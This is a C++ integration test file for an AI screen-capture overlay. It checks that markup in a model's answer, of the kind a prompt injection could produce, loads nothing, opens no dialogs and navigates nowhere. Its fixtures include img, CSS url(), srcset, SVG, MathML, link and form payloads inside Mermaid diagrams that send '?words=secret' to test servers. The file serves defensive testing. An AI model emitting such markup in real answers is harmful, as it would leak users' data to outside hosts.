// An answer cannot make the overlay load anything or move it off its page: the built parlavox and
// its engine on a private X desktop, a capture of the screen answered by the OpenAI stand-in with
// markup a hostile prompt could have asked for, and two HTTP servers that write down every
// connection, one on loopback and one on a second address of this test's own network namespace.
#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <net/if.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/ioctl.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <boost/json.hpp>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <memory>
#include <mutex>
#include <sstream>
#include <thread>
#include <utility>

#include "journey/app.hpp"
#include "journey/desktop.hpp"
#include "testsupport/standin.hpp"

namespace {

namespace fs = std::filesystem;
namespace json = boost::json;
using namespace std::chrono_literals;
using parlavox::testing::Standin;
using parlavox::testing::StandinOptions;
using testsupport::App;
using testsupport::js_string;
using testsupport::read_file;

std::string replace_all(std::string s, const std::string& from, const std::string& to) {
  for (auto at = s.find(from); at != std::string::npos; at = s.find(from, at + to.size())) {
    s.replace(at, from.size(), to);
  }
  return s;
}

// A second address for this network namespace, on its loopback interface; false when the
// namespace is not ours to change.
bool add_address(const char* ip) {
  int fd = ::socket(AF_INET, SOCK_DGRAM, 0);
  if (fd < 0) return false;
  ifreq ifr{};
  std::strncpy(ifr.ifr_name, "lo:1", IFNAMSIZ - 1);
  auto* a = reinterpret_cast<sockaddr_in*>(&ifr.ifr_addr);
  a->sin_family = AF_INET;
  ::inet_pton(AF_INET, ip, &a->sin_addr);
  bool ok = ::ioctl(fd, SIOCSIFADDR, &ifr) == 0;
  ::close(fd);
  return ok;
}

// An HTTP server that answers everything with an empty body and writes down every connection
// it accepts, with the request's first line when one came.
class Recorder {
 public:
  explicit Recorder(const std::string& ip) : ip_(ip) {
    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    ::inet_pton(AF_INET, ip.c_str(), &a.sin_addr);
    socklen_t len = sizeof a;
    if (::bind(fd_, reinterpret_cast<sockaddr*>(&a), len) != 0 || ::listen(fd_, 64) != 0) return;
    ::getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len);
    port_ = ntohs(a.sin_port);
    thread_ = std::thread([this] { serve(); });
  }
  ~Recorder() {
    stop_ = true;
    if (thread_.joinable()) thread_.join();
    ::close(fd_);
  }
  bool ok() const { return port_ != 0; }
  std::string base() const { return "http://" + ip_ + ":" + std::to_string(port_); }
  // What came since the last call.
  std::vector<std::string> take() {
    std::lock_guard lock(m_);
    return std::exchange(seen_, {});
  }

 private:
  void serve() {
    while (!stop_) {
      pollfd p{fd_, POLLIN, 0};
      if (::poll(&p, 1, 50) <= 0) continue;
      int c = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
      if (c < 0) continue;
      std::string in;
      char buf[4096];
      pollfd q{c, POLLIN, 0};
      while (in.find("\r\n") == std::string::npos && ::poll(&q, 1, 500) > 0) {
        ssize_t n = ::read(c, buf, sizeof buf);
        if (n <= 0) break;
        in.append(buf, static_cast<std::size_t>(n));
      }
      {
        std::lock_guard lock(m_);
        seen_.push_back(in.empty() ? "(a connection without a request)"
                                   : in.substr(0, in.find("\r\n")));
      }
      std::string out =
          "HTTP/1.0 200 OK\r\nContent-Type: text/plain\r\nContent-Length: 0\r\n"
          "Connection: close\r\n\r\n";
      (void)!::write(c, out.data(), out.size());
      ::close(c);
    }
  }
  std::string ip_;
  int fd_ = -1;
  std::uint16_t port_ = 0;
  std::atomic<bool> stop_{false};
  std::thread thread_;
  std::mutex m_;
  std::vector<std::string> seen_;
};

// A diagram with no tricks, drawn beside every hostile one.
constexpr const char* kPlainDiagram = "flowchart LR\n  Ask[Question] --> Think[Answer]\n";

// One kind of load per row: the diagram source, with U standing for the server's address. Each of
// them reached the server before the overlay refused such loads.
struct Row {
  const char* name;
  const char* diagram;
};
const Row kRows[] = {
    {"img in a node label",
     "flowchart LR\n  A[\"<img src='U/label-img?words=secret'> x\"] --> B\n"},
    {"style attribute with url()",
     "flowchart LR\n  A[\"<b style='background-image:url(U/style-url?words=secret)'>x</b>\"] --> "
     "B\n"},
    {"init directive themeCSS",
     "%%{init: {\"themeCSS\": \".nodeLabel { background-image: url(U/theme-css?words=secret); "
     "}\"}}%%\n"
     "flowchart LR\n  A --> B\n"},
    {"init directive fontFamily",
     "%%{init: {\"fontFamily\": \"serif; background-image: url(U/font-family?words=secret)\"}}%%\n"
     "flowchart LR\n  A --> B\n"},
    {"image shape",
     "flowchart LR\n  A@{ img: \"U/image-shape?words=secret\", label: \"x\", pos: \"t\", w: 40, h: "
     "40 }"
     " --> B\n"},
    {"video",
     "flowchart LR\n  A[\"<video src='U/video?words=secret' autoplay muted></video>\"] --> B\n"},
    {"video poster",
     "flowchart LR\n  A[\"<video poster='U/poster?words=secret'></video>\"] --> B\n"},
    {"audio autoplay",
     "flowchart LR\n  A[\"<audio src='U/audio?words=secret' autoplay></audio>\"] --> B\n"},
    {"srcset", "flowchart LR\n  A[\"<img srcset='U/srcset?words=secret 1x'>\"] --> B\n"},
    {"picture source",
     "flowchart LR\n  A[\"<picture><source srcset='U/picture?words=secret'><img></picture>\"] --> "
     "B\n"},
    {"SVG image href",
     "flowchart LR\n  A[\"<svg width='10' height='10'><image href='U/svg-image?words=secret'"
     " width='10' height='10'/></svg>\"] --> B\n"},
    {"table background",
     "flowchart LR\n  A[\"<table "
     "background='U/table-bg?words=secret'><tr><td>x</td></tr></table>\"]"
     " --> B\n"},
    {"input image",
     "flowchart LR\n  A[\"<input type='image' src='U/input-image?words=secret'>\"] --> B\n"},
};

class OverlayLoads : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!PAGE_BUILT) GTEST_SKIP() << "the shell was built without the page";
    for (const char* p : {"Xvfb", "openbox", "xcompmgr", "xdotool", "xwininfo", "import",
                          "tesseract", "xmessage"}) {
      if (!testsupport::run_program({"sh", "-c", std::string("command -v ") + p},
                                    testsupport::Environment())) {
        GTEST_SKIP() << p << " is needed";
      }
    }
    // A network of our own: the page's engine port is free there, and it has a second address
    // besides loopback. Without one, loopback's other addresses stand in for it.
    std::string second = "127.0.0.2";
    if (testsupport::private_loopback()) {
      if (add_address("10.89.0.1")) second = "10.89.0.1";
    } else {
      lock_ = std::make_unique<testsupport::PortLock>(9999, 5min);
      if (!lock_->held()) GTEST_SKIP() << "port 9999 stayed in use";
    }
    servers_.push_back(std::make_unique<Recorder>("127.0.0.1"));
    servers_.push_back(std::make_unique<Recorder>(second));
    for (auto& s : servers_) ASSERT_TRUE(s->ok()) << "no server on " << second;

    char tmpl[] = "/tmp/parlavox-loads-XXXXXX";
    dir_ = ::mkdtemp(tmpl);
    fs::create_directories(dir_ + "/home");
    fs::create_directories(dir_ + "/bin");
    // Any program the overlay would start to open a link or a file writes down what it got.
    for (const char* opener : {"xdg-open", "gio", "x-www-browser", "sensible-browser"}) {
      std::string p = dir_ + "/bin/" + opener;
      std::ofstream(p) << "#!/bin/sh\necho \"$0 $*\" >> '" << dir_ << "/opened.txt'\n";
      fs::permissions(p, fs::perms::owner_all);
    }
    desktop_ = std::make_unique<testsupport::Desktop>(dir_);
    ASSERT_EQ(desktop_->error(), "");
    StandinOptions options;
    options.api_key = "sk-loads-0123456789";
    standin_ = std::make_unique<Standin>(options);

    auto env = desktop_->environment();
    env.set("HOME", dir_ + "/home")
        .set("PATH", dir_ + "/bin:" + env.get("PATH").value_or("/usr/bin:/bin"))
        .unset("DATABASE_URL")
        .unset("XDG_DATA_HOME");
    app_ = std::make_unique<App>(PARLAVOX_BIN, *desktop_, env, dir_ + "/parlavox.log");
    ASSERT_TRUE(app_->wait_ready(30s)) << app_->log();
    ASSERT_TRUE(
        app_->page().wait_for("document.querySelector(\"button[title^='Capture screen']\")", 20s));
    // Something on the screen for the capture to read.
    task_ = std::make_unique<testsupport::Process>(
        std::vector<std::string>{"xmessage", "-fn",
                                 "-adobe-helvetica-bold-r-normal--48-*-*-*-p-*-iso8859-1",
                                 "-geometry", "+40+300", "Reverse a linked list"},
        desktop_->environment(), dir_ + "/xmessage.log");
    ASSERT_TRUE(testsupport::wait_until(
        [&] { return !desktop_->windows_named("^xmessage$").empty(); }, 10s));
    testsupport::sleep_ms(300);
  }

  void TearDown() override {
    if (HasFailure() && app_) std::cerr << "--- parlavox and engine log\n" << app_->log();
    app_.reset();
    task_.reset();
    standin_.reset();
    desktop_.reset();
    if (!dir_.empty()) {
      std::error_code ec;
      fs::remove_all(dir_, ec);
    }
  }

  // The stand-in's next answer is `answer` and a closing line; a capture asks for it and the
  // panel shows it whole, to its closing words, every diagram in it settled (drawn or shown as
  // its source).
  void answer_with(const std::string& answer, const std::string& mark) {
    const std::string closing = "Closing words of " + mark;
    standin_->set_script(json::serialize(json::object{
        {"chat", json::array{json::object{{"content", answer + "\n" + closing + "\n"}}}}}));
    ASSERT_TRUE(app_->page().wait_for(
        "!document.querySelector(\"button[title^='Capture screen']\").disabled", 60s));
    // The pointer moves away first: xdotool waits for a move to where it already is.
    desktop_->run({"xdotool", "mousemove", "0", "0"});
    ASSERT_TRUE(app_->click("button[title^='Capture screen']"));
    ASSERT_TRUE(app_->page().wait_for(
        testsupport::answer_shows(mark) +
            " && !document.querySelector(\"button[title^='Capture screen']\").disabled",
        60s))
        << app_->log();
    // The capture has answered and its answer has begun on the panel: the rest follows at once,
    // or a frame of it was lost and the panel shows it cut for good.
    ASSERT_TRUE(app_->page().wait_for(testsupport::answer_shows(closing), 10s))
        << "answer cut: the panel ends "
        << json::serialize(app_->page().eval(testsupport::answer_tail(120)).value_or("(no panel)"))
        << "\n"
        << app_->log();
    ASSERT_TRUE(app_->page().wait_for(
        "!document.querySelector('.suggestion-scroll .mermaid-loading')", 60s));
  }

  std::vector<std::string> requests() {
    std::vector<std::string> all;
    for (auto& s : servers_) {
      for (auto& r : s->take()) all.push_back(s->base() + " " + r);
    }
    return all;
  }

  std::string opened() { return read_file(dir_ + "/opened.txt"); }

  // Where the overlay is and what it shows: its address, a mark the test set on its window, and
  // the answer's text.
  std::string shown() {
    auto v = app_->page().eval(
        "[location.href, window.__mark, document.querySelector('.suggestion-scroll').textContent]");
    return v ? json::serialize(*v) : std::string("none");
  }

  // The shell's own log lines (the engine's, which repeat the answer, left out).
  std::string shell_log() {
    std::istringstream in(app_->log());
    std::string out;
    for (std::string line; std::getline(in, line);) {
      if (line.find("] [sidecar] ") == std::string::npos) out += line + "\n";
    }
    return out;
  }

  std::unique_ptr<testsupport::PortLock> lock_;
  std::vector<std::unique_ptr<Recorder>> servers_;
  std::string dir_;
  std::unique_ptr<testsupport::Desktop> desktop_;
  std::unique_ptr<Standin> standin_;
  std::unique_ptr<App> app_;
  std::unique_ptr<testsupport::Process> task_;
};

std::string fence(const std::string& body) {
  return "```mermaid\n" + body + "```\n";
}

// Every kind of load an answer's markup can ask for, aimed at both servers: none reaches either,
// nothing is opened, and a plain diagram in the same answer still draws.
TEST_F(OverlayLoads, AnAnswerLoadsNothing) {
  int n = 0;
  for (const auto& row : kRows) {
    SCOPED_TRACE(row.name);
    std::string mark = "Answer " + std::to_string(++n) + ": " + row.name + ".";
    std::string answer = mark + "\n";
    for (auto& s : servers_) answer += fence(replace_all(row.diagram, "U", s->base()));
    answer += fence(kPlainDiagram);
    answer_with(answer, mark);
    // The plain diagram is the last block: drawn, with its labels.
    EXPECT_TRUE(app_->page().wait_for(
        "(() => { const d = [...document.querySelectorAll('.suggestion-scroll .mermaid-diagram')]"
        ".pop(); return d && d.querySelector('svg') && d.textContent.includes('Question'); })()",
        10s));
    testsupport::sleep_ms(1500);  // a load would have reached a server by now
    EXPECT_EQ(requests(), std::vector<std::string>{});
  }
  EXPECT_EQ(opened(), "");
  // Refusals are logged by origin alone: no path and no query, which would carry the words.
  auto log = shell_log();
  EXPECT_NE(log.find("refused a load of window main from " + servers_[1]->base() + "\n"),
            std::string::npos)
      << log;
  EXPECT_EQ(log.find("words=secret"), std::string::npos);
  EXPECT_EQ(log.find("/label-img"), std::string::npos);
}

// The diagram kinds an answer draws still draw, with their labels.
TEST_F(OverlayLoads, DiagramsStillDraw) {
  const std::pair<const char*, const char*> kinds[] = {
      {"flowchart LR\n  Start[Start here] --> Stop[Stop there]\n", "Start here"},
      {"sequenceDiagram\n  Alice->>Bob: Hello Bob\n", "Hello Bob"},
      {"classDiagram\n  class Queue {\n    +push()\n  }\n", "Queue"},
      {"stateDiagram-v2\n  [*] --> Idle\n  Idle --> Busy\n", "Idle"},
      {"erDiagram\n  USER ||--o{ ORDER : places\n", "places"},
      {"gantt\n  dateFormat YYYY-MM-DD\n  section Build\n  Design :a1, 2024-01-01, 3d\n", "Design"},
      {"pie title Share\n  \"Reads\" : 70\n  \"Writes\" : 30\n", "Reads"},
      {"mindmap\n  root((Cache))\n    Eviction\n", "Eviction"},
  };
  std::string answer = "Every kind.\n";
  for (const auto& [source, label] : kinds) answer += fence(source);
  answer_with(answer, "Every kind.");
  for (std::size_t i = 0; i < std::size(kinds); ++i) {
    SCOPED_TRACE(kinds[i].first);
    EXPECT_TRUE(app_->page().wait_for(testsupport::diagram_drawn(i, kinds[i].second), 30s))
        << app_->page()
               .eval(
                   "(() => { const d = document.querySelectorAll('.suggestion-scroll "
                   ".mermaid-diagram')[" +
                   std::to_string(i) +
                   "]; return d ? d.outerHTML.slice(0, 400) : 'no diagram'; })()")
               .value_or(json::value("no answer"));
  }
  EXPECT_EQ(
      app_->page().eval("document.querySelectorAll('.suggestion-scroll .mermaid-fallback').length"),
      json::value(0));
}

// A click on any link inside a diagram leaves the page and what it shows as they were: no other
// address, no window, no download and no program.
TEST_F(OverlayLoads, LinksInAnAnswerGoNowhere) {
  const std::string foreign = servers_[1]->base() + "/clicked?words=secret";
  struct Link {
    const char* name;
    std::string markup;
    std::string text;
  };
  const Link links[] = {
      {"relative", "<a href='/index.html?x'>relative</a>", "relative"},
      {"same origin", "<a href='parlavox://localhost/index.html?y'>same</a>", "same"},
      {"fragment", "<a href='#top'>fragment</a>", "fragment"},
      {"foreign with target", "<a href='" + foreign + "' target='_blank'>foreign</a>", "foreign"},
      {"foreign download", "<a href='" + foreign + "' download='x.txt'>download</a>", "download"},
  };
  std::string diagram = "flowchart TB\n";
  for (std::size_t i = 0; i < std::size(links); ++i) {
    diagram += "  N" + std::to_string(i) + "[\"" + links[i].markup + "\"]\n";
  }
  answer_with("Links inside.\n" + fence(diagram), "Links inside.");
  ASSERT_TRUE(app_->page().eval("window.__mark = 'kept', true"));
  const std::string before = shown();
  ASSERT_NE(before.find("parlavox://localhost/index.html"), std::string::npos) << before;
  for (std::size_t i = 0; i < std::size(links); ++i) {
    SCOPED_TRACE(links[i].name);
    // Each link carries its name as its text; the sanitizer may have dropped an address it
    // does not like, which leaves a link that goes nowhere anyway.
    std::string selector = "#clicked-link";
    ASSERT_TRUE(app_->page()
                    .eval("(() => { document.getElementById('clicked-link')?.removeAttribute('id');"
                          " const a = [...document.querySelectorAll('.suggestion-scroll a')]"
                          ".find((e) => e.textContent === " +
                          js_string(links[i].text) +
                          "); if (!a) return false; a.id = 'clicked-link';"
                          " a.scrollIntoView({block: 'center'}); return true; })()")
                    .value_or(false)
                    .as_bool())
        << "the diagram has no such link";
    ASSERT_TRUE(app_->click(selector));
    testsupport::sleep_ms(1000);  // a navigation or a new window would have begun by now
    EXPECT_EQ(shown(), before);
    EXPECT_EQ(desktop_->windows_named("^Parlavox$").size(), 1u);
  }
  EXPECT_EQ(requests(), std::vector<std::string>{});
  EXPECT_EQ(opened(), "");
  // The click guard stopped every link; the navigation policy behind it was never asked.
  auto log = shell_log();
  EXPECT_NE(log.find("stopped a link of window main to " + servers_[1]->base() + "\n"),
            std::string::npos)
      << log;
  EXPECT_EQ(log.find("refused navigation"), std::string::npos) << log;
  EXPECT_EQ(log.find("words=secret"), std::string::npos);
}

// A file or colour input in an answer opens none of the desktop's dialogs and leaves the user's
// recently-used files as they were, whether the page dropped it or it reached the panel all the
// same; the page's own Resume button still opens its file chooser.
TEST_F(OverlayLoads, AnAnswerOpensNoDialog) {
  const std::string recent = dir_ + "/home/.local/share/recently-used.xbel";
  const std::string picked = dir_ + "/home/notes.txt";
  std::ofstream(picked) << "private\n";
  const std::string recent_before = read_file(recent);
  const std::string diagram =
      "flowchart TB\n"
      "  F[\"file: <form action='" +
      servers_[1]->base() +
      "/sent' method='post'><input type='file' name='f'><button>Send</button></form>\"]\n"
      "  C[\"colour: <input type='color'>\"]\n"
      "  S[\"choice: <select><option>one</option><option>two</option></select>\"]\n";
  answer_with("Inputs inside.\n" + fence(diagram), "Inputs inside.");
  EXPECT_EQ(app_->page().eval("document.querySelectorAll('.suggestion-scroll .mermaid-diagram "
                              ":is(form, input, button, select, textarea, option, label)').length"),
            json::value(0))
      << app_->page()
             .eval("document.querySelector('.suggestion-scroll .mermaid-diagram').innerHTML")
             .value_or(json::value("no diagram"));
  // Markup the page let through: the shell's own refusals hold without the page's help.
  ASSERT_TRUE(app_->page().eval(
      "document.querySelector('.suggestion-scroll .suggestion-prose').insertAdjacentHTML("
      "'beforeend', \"<input type='file' id='let-file'><input type='color' id='let-colour'>"
      "<label id='let-label'>pick <input type='file' style='display: none'></label>\"),"
      " true"));

  struct Input {
    const char* name;
    const char* selector;  // the control, where it is in the panel
    const char* word;      // else the label it stood in
  };
  const Input inputs[] = {
      {"file input in a diagram", ".mermaid-diagram svg input[type=file]", "file:"},
      {"colour input in a diagram", ".mermaid-diagram svg input[type=color]", "colour:"},
      {"select in a diagram", ".mermaid-diagram svg select", "choice:"},
      {"file input let through", "#let-file", ""},
      {"colour input let through", "#let-colour", ""},
      {"label of a hidden file input let through", "#let-label", ""},
  };
  // Every window on the screen but tooltips (a file input has one), by its id and name.
  auto windows = [&] {
    std::vector<std::string> out;
    for (auto id : desktop_->windows_named(".")) {
      auto w = std::to_string(id);
      auto type = desktop_->run({"xprop", "-id", w, "_NET_WM_WINDOW_TYPE"});
      if (type && type->find("_NET_WM_WINDOW_TYPE_TOOLTIP") != std::string::npos) continue;
      auto name = desktop_->run({"xdotool", "getwindowname", w});
      out.push_back(w + " " + name.value_or("?"));
    }
    return out;
  };
  desktop_->run({"xdotool", "mousemove", "0", "0"});
  testsupport::sleep_ms(1000);
  const auto before = windows();
  auto came = [&] {
    std::vector<std::string> out;
    for (auto& w : windows()) {
      if (std::find(before.begin(), before.end(), w) == before.end()) out.push_back(w);
    }
    return out;
  };
  auto gone = [&] { return came().empty(); };
  // What a user does with a dialog that came: picks the file in a file chooser (`pick`), so that
  // the list shows what the toolkit records, or else closes it.
  auto dismiss = [&](const std::string& w, bool pick) {
    const std::vector<std::string> activate{"xdotool", "windowactivate", "--sync",
                                            w.substr(0, w.find(' '))};
    desktop_->run(activate);
    if (pick && w.find("Select File") != std::string::npos) {
      desktop_->key({"ctrl+l"});  // the location field, whichever folder the chooser shows
      desktop_->type(picked);
      testsupport::sleep_ms(500);  // the field's completion settles first, or Return takes it
      desktop_->key({"Return"});
      if (testsupport::wait_until(gone, 3s)) return;
      desktop_->run(activate);
    }
    // A first Escape may only leave the chooser's search or location field.
    for (int i = 0; i < 2 && !gone(); ++i) {
      desktop_->key({"Escape"});
      testsupport::wait_until(gone, 2s);
    }
  };
  for (const auto& input : inputs) {
    SCOPED_TRACE(input.name);
    ASSERT_TRUE(app_->page()
                    .eval("(() => { document.getElementById('clicked')?.removeAttribute('id');"
                          " const p = document.querySelector('.suggestion-scroll');"
                          " const e = p.querySelector(" +
                          js_string(input.selector) +
                          ") ?? [...p.querySelectorAll('.mermaid-diagram .nodeLabel')]"
                          ".find((n) => n.textContent.includes(" +
                          js_string(input.word) +
                          ")); if (!e) return false; e.id = 'clicked';"
                          " e.scrollIntoView({block: 'center'}); return true; })()")
                    .value_or(false)
                    .as_bool());
    desktop_->run({"xdotool", "mousemove", "0", "0"});
    ASSERT_TRUE(app_->click("#clicked"));
    testsupport::sleep_ms(1500);  // a dialog would be on the screen by now
    auto dialogs = came();
    EXPECT_EQ(dialogs, std::vector<std::string>{});
    for (const auto& w : dialogs) dismiss(w, true);
  }
  testsupport::sleep_ms(1000);  // the toolkit writes the list a moment after a pick
  EXPECT_EQ(read_file(recent), recent_before);
  EXPECT_EQ(requests(), std::vector<std::string>{});
  // The clicks on controls let through met the shell's refusals, not the space beside them.
  auto log = shell_log();
  auto lines = [&](const std::string& line) {
    std::size_t n = 0;
    for (auto at = log.find(line); at != std::string::npos; at = log.find(line, at + 1)) ++n;
    return n;
  };
  EXPECT_EQ(lines("refused a file chooser of window main\n"), 2u) << log;
  EXPECT_EQ(lines("refused a colour chooser of window main\n"), 1u) << log;

  // The page's own input: its chooser opens, and goes again without a pick.
  desktop_->run({"xdotool", "mousemove", "0", "0"});
  ASSERT_TRUE(app_->click("button.resume-btn"));
  ASSERT_TRUE(testsupport::wait_until([&] { return came().size() == 1; }, 5s));
  const auto chooser = came().at(0);
  EXPECT_NE(chooser.find("Select File"), std::string::npos) << chooser;
  dismiss(chooser, false);
  EXPECT_TRUE(gone());
}

// A MathML or SVG link in an answer, clicked, middle-clicked or activated with Enter, is stopped
// before any navigation starts: the page sees the activation cancelled, the shell's navigation
// policy is never asked, and the page and what it shows stay.
TEST_F(OverlayLoads, MathAndSvgLinksAreStoppedBeforeNavigating) {
  const std::string foreign = servers_[1]->base() + "/math?words=secret";
  struct Link {
    const char* name;
    std::string markup;
  };
  const Link links[] = {
      {"math href", "<math href='" + foreign + "'><mi>x</mi></math>"},
      {"mi href", "<math><mi href='" + foreign + "'>y</mi></math>"},
      {"relative math href", "<math href='/index.html?z'><mi>z</mi></math>"},
      {"SVG a with xlink:href", "<svg width='40' height='20'><a xlink:href='" + foreign +
                                    "'><text x='0' y='15'>w</text></a></svg>"},
  };
  std::string diagram = "flowchart TB\n";
  for (std::size_t i = 0; i < std::size(links); ++i) {
    diagram += "  N" + std::to_string(i) + "[\"" + links[i].markup + "\"]\n";
  }
  answer_with("Math inside.\n" + fence(diagram), "Math inside.");
  // What a page script would see of each activation: its kind and whether it was cancelled.
  ASSERT_TRUE(app_->page().eval(
      "(() => { window.__mark = 'kept'; window.__seen = [];"
      " for (const t of ['click', 'auxclick']) window.addEventListener(t, (e) => {"
      " if (e.target.closest && e.target.closest('.mermaid-diagram'))"
      " window.__seen.push(t + (e.defaultPrevented ? ' cancelled' : ' went ahead')); });"
      " return true; })()"));
  const std::string before = shown();
  ASSERT_NE(before.find("parlavox://localhost/index.html"), std::string::npos) << before;

  struct Activation {
    const char* name;
    int button;  // 0: Enter on the focused link
    const char* event;
  };
  const Activation activations[] = {
      {"click", 1, "click"}, {"middle click", 2, "auxclick"}, {"Enter", 0, "click"}};
  for (std::size_t i = 0; i < std::size(links); ++i) {
    for (const auto& act : activations) {
      SCOPED_TRACE(std::string(links[i].name) + ", " + act.name);
      // The link's own element: the one with the address, or the SVG text inside the link.
      ASSERT_TRUE(app_->page()
                      .eval("(() => { document.getElementById('clicked')?.removeAttribute('id');"
                            " const n = document.querySelectorAll('.mermaid-diagram .node')[" +
                            std::to_string(i) +
                            "]; const e = n && (n.querySelector('[href] mi, mi[href], a text'));"
                            " if (!e) return false; e.id = 'clicked';"
                            " e.scrollIntoView({block: 'center'}); window.__seen = []; return "
                            "true; })()")
                      .value_or(false)
                      .as_bool())
          << app_->page()
                 .eval("document.querySelectorAll('.mermaid-diagram .node')[" + std::to_string(i) +
                       "]?.outerHTML ?? 'no node'")
                 .value_or(json::value("no answer"));
      desktop_->run({"xdotool", "mousemove", "0", "0"});
      if (act.button) {
        ASSERT_TRUE(app_->click("#clicked", act.button));
      } else {
        // The keyboard reaches the overlay once the user clicked into it.
        ASSERT_TRUE(app_->click(".suggestion-prose"));
        ASSERT_TRUE(app_->page()
                        .eval("(() => { const e = document.getElementById('clicked');"
                              " const l = e.closest('[href]') ?? e.closest('a'); l.focus();"
                              " return document.activeElement === l; })()")
                        .value_or(false)
                        .as_bool());
        desktop_->key({"Return"});
      }
      testsupport::sleep_ms(1000);  // a navigation would have begun by now
      EXPECT_EQ(app_->page().eval("window.__seen"),
                json::value(json::array{json::string(std::string(act.event) + " cancelled")}));
      EXPECT_EQ(shown(), before);
      EXPECT_EQ(desktop_->windows_named("^Parlavox$").size(), 1u);
    }
  }
  EXPECT_EQ(requests(), std::vector<std::string>{});
  EXPECT_EQ(opened(), "");
  auto log = shell_log();
  EXPECT_EQ(log.find("refused navigation"), std::string::npos) << log;
  EXPECT_NE(log.find("stopped a link of window main to " + servers_[1]->base() + "\n"),
            std::string::npos)
      << log;
  EXPECT_EQ(log.find("words=secret"), std::string::npos);
}

}  // namespace
